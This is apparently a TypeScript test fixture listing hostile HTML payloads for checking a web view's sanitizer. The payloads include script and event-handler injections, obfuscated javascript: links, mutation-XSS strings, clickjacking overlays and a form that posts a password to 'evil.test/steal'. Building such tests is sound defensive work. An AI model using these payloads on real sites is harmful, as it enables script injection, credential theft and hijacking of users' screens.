/**
 * Hostile server HTML for the HTML view's tests (unit and browser). A payload that gets to run
 * sets `window.__pwned`; "evil.test" stands for an address outside the app.
 */
export interface HtmlPayload {
  /**
   * Tells the case apart from the others in the table. No two entries share a name, so a label is
   * enough to find its markup; keep it so when adding one.
   */
  name: string;
  /**
   * Raw markup, kept exactly as it would arrive. Some entries leave tags open or nest them wrongly
   * on purpose, because the browser's repair of the tree is what they exercise, so tidying them
   * would empty the case. Code inside a frame, object or embed has a window of its own, hence
   * `parent.__pwned` there. Where a marker is set, its number points back to the entry that ran;
   * both media handlers share 38. The `data:` and `vbscript:` links set no marker, so their empty
   * `links` list is what tells.
   */
  html: string;
  /** Text that must still show. */
  text?: string;
  /** The links kept (absolute http(s) addresses), in order. */
  links?: string[];
  /** The picture addresses kept, in order. */
  pictures?: string[];
}

/**
 * Stands both in the markup and in the expected list, so the two can't drift apart. Where it
 * stands matters: as the `src` of an `img` it is expected to be kept, while the same address in
 * `srcset` comes with an empty `pictures` list. In the style entry the template literal turns
 * `u\\72l` into `u\72l`, which CSS reads as `url`, so a plain text search for `url(` would find
 * only the first of the two.
 */
const PICTURE = 'http://evil.test/p.png';

export const HTML_PAYLOADS: HtmlPayload[] = [
  { name: 'script element', html: '<p>正文</p><script>window.__pwned=1</script>', text: '正文' },
  { name: 'img onerror', html: '<img src="x" onerror="window.__pwned=2">' },
  {
    name: 'img onload on an http picture',
    html: `<img src="${PICTURE}" onload="window.__pwned=3">`,
    pictures: [PICTURE],
  },
  { name: 'svg onload', html: '<svg onload="window.__pwned=4"><circle r="5"></circle></svg>' },
  { name: 'svg script', html: '<svg><script>window.__pwned=5</script></svg>' },
  { name: 'body onload', html: '<body onload="window.__pwned=6">正文</body>', text: '正文' },
  { name: 'iframe javascript:', html: '<iframe src="javascript:parent.__pwned=7"></iframe>' },
  {
    name: 'data: frame',
    html: '<iframe src="data:text/html,<script>parent.__pwned=8</script>"></iframe>',
  },
  { name: 'srcdoc frame', html: '<iframe srcdoc="<script>parent.__pwned=9</script>"></iframe>' },
  {
    name: 'object with a data: document',
    html: '<object data="data:text/html,<script>parent.__pwned=10</script>"></object>',
  },
  { name: 'embed', html: '<embed src="data:text/html,<script>parent.__pwned=11</script>">' },
  {
    name: 'javascript: link',
    html: '<a href="javascript:window.__pwned=12">点我</a>',
    text: '点我',
    links: [],
  },
  {
    name: 'javascript: link in mixed case with an entity and a tab',
    html: '<a href="JaVa&#x09;ScRiPt&#58;window.__pwned=13">点我</a>',
    text: '点我',
    links: [],
  },
  {
    name: 'javascript: link behind spaces',
    html: '<a href="  javascript:window.__pwned=14">点我</a>',
    text: '点我',
    links: [],
  },
  {
    name: 'data: link',
    html: '<a href="data:text/html,<script>alert(1)</script>">点我</a>',
    text: '点我',
    links: [],
  },
  {
    name: 'vbscript: link',
    html: '<a href="vbscript:msgbox(1)">点我</a>',
    text: '点我',
    links: [],
  },
  {
    name: 'plain link',
    html: '<a href="https://example.test/a?b=1">活动详情</a>',
    text: '活动详情',
    links: ['https://example.test/a?b=1'],
  },
  {
    name: 'link aimed at the top window',
    html: '<a href="http://example.test/" target="_top">活动详情</a>',
    text: '活动详情',
    links: ['http://example.test/'],
  },
  {
    name: 'relative link into the app',
    html: '<a href="/commonPage/loginPage">去登录</a>',
    text: '去登录',
    links: [],
  },
  { name: 'fragment link', html: '<a href="#top">回到顶部</a>', text: '回到顶部', links: [] },
  { name: 'tel: link', html: '<a href="tel:4001234567">客服</a>', text: '客服', links: [] },
  {
    name: 'protocol-relative link',
    html: '<a href="//evil.test/x">活动</a>',
    text: '活动',
    links: [],
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=http://evil.test/"><p>正文</p>',
    text: '正文',
  },
  {
    name: 'base href',
    html: '<base href="http://evil.test/"><a href="x">相对链接</a><img src="p.png">',
    text: '相对链接',
    links: [],
    pictures: [],
  },
  {
    name: 'style element hiding the app',
    html: '<style>body, header, button { display: none !important; }</style><p>正文</p>',
    text: '正文',
  },
  {
    name: 'external style sheet',
    html: '<link rel="stylesheet" href="http://evil.test/x.css"><p>正文</p>',
    text: '正文',
  },
  {
    name: 'fixed box over the screen',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#f00">盖住</div>',
    text: '盖住',
  },
  {
    name: 'absolute box pulled above the view',
    html: '<div style="position:absolute;top:-1000px;left:-1000px;width:5000px;height:5000px;z-index:99999;background:#0f0"></div>',
  },
  {
    name: 'negative margin and a huge transform',
    html: '<div style="margin-top:-2000px;height:3000px;transform:scale(20);background:#00f">放大</div>',
    text: '放大',
  },
  {
    name: 'full-screen link',
    html: '<p>正文</p><p>正文</p><a href="https://example.test/" style="position:fixed;inset:0;z-index:99999;display:block">全屏链接</a>',
    text: '全屏链接',
    links: ['https://example.test/'],
  },
  {
    name: 'style with url() and an escaped url()',
    html: `<p style="color:#333;background:url(${PICTURE});border-image:u\\72l(${PICTURE})">背景</p>`,
    text: '背景',
  },
  {
    name: 'form with a password field',
    html: '<form action="http://evil.test/steal" method="post"><p>请输入密码</p><input type="password" name="p"><button type="submit">登录</button></form>',
    text: '请输入密码',
  },
  {
    name: 'autofocus input with onfocus',
    html: '<input autofocus onfocus="window.__pwned=33"><textarea>留言</textarea>',
  },
  {
    name: 'button with formaction',
    html: '<button formaction="javascript:window.__pwned=34">提交</button><select><option>一</option></select>',
  },
  {
    name: 'mutation through math and style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=35">',
  },
  {
    name: 'mutation through noscript',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=36>"></noscript>',
  },
  {
    name: 'details ontoggle',
    html: '<details open ontoggle="window.__pwned=37"><summary>规则</summary>内容</details>',
    text: '规则',
  },
  {
    name: 'media with error handlers',
    html: '<video src="x" onerror="window.__pwned=38"></video><audio src="x" onerror="window.__pwned=38"></audio>',
  },
  {
    name: 'data: and relative pictures, picture lists',
    html: `<img src="data:image/svg+xml,<svg onload=window.__pwned=39></svg>"><img src="/a.png"><img srcset="${PICTURE} 2x" src="//evil.test/b.png">`,
    pictures: [],
  },
  {
    name: 'popover, dialog and clobbered names',
    html: '<div popover>弹层</div><dialog open>对话框</dialog><img name="getElementById" id="__velmoraTest"><p class="adm-mask">遮罩</p>',
    text: '遮罩',
  },
];
